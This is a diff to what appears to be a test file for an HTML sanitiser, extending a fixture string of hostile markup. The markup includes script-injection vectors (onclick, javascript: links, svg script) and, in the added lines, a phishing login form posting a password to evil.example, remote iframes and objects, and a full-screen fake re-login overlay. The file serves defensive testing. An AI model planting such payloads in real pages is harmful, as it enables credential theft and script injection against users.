@@ -12,7 +12,15 @@ const HOSTILE =
   '<p id="tap" onclick="window.pwned = \'onclick\'">点我</p>' +
   '<a id="bad" href="javascript:window.pwned=\'href\'">坏链接</a>' +
   '<svg><script>window.pwned = "svg"</script></svg>' +
-  '<a id="good" href="https://example.com/notice?id=7">旅客须知</a>';
+  '<a id="good" href="https://example.com/notice?id=7">旅客须知</a>' +
+  // A notice that phishes: a log-in form posting elsewhere, a style sheet and a full-screen veil.
+  '<form id="phish" action="https://evil.example/steal" method="post">' +
+  '<input id="pw" type="password" name="pw" value="secret"><select><option>1</option></select>' +
+  '<textarea>t</textarea><button id="send" type="submit">登录</button><input type="submit" value="提交"></form>' +
+  "<style>body { background: rgb(255, 0, 0) !important; } #taps { display: none; }</style>" +
+  '<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/o"></object>' +
+  '<div id="veil" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; ' +
+  'background-image: url(https://evil.example/x.png); color: rgb(0, 0, 255);">请重新登录</div>';
 
 const taps = document.getElementById("taps") as HTMLElement;
 const recorder: OpenUrlHandler = {
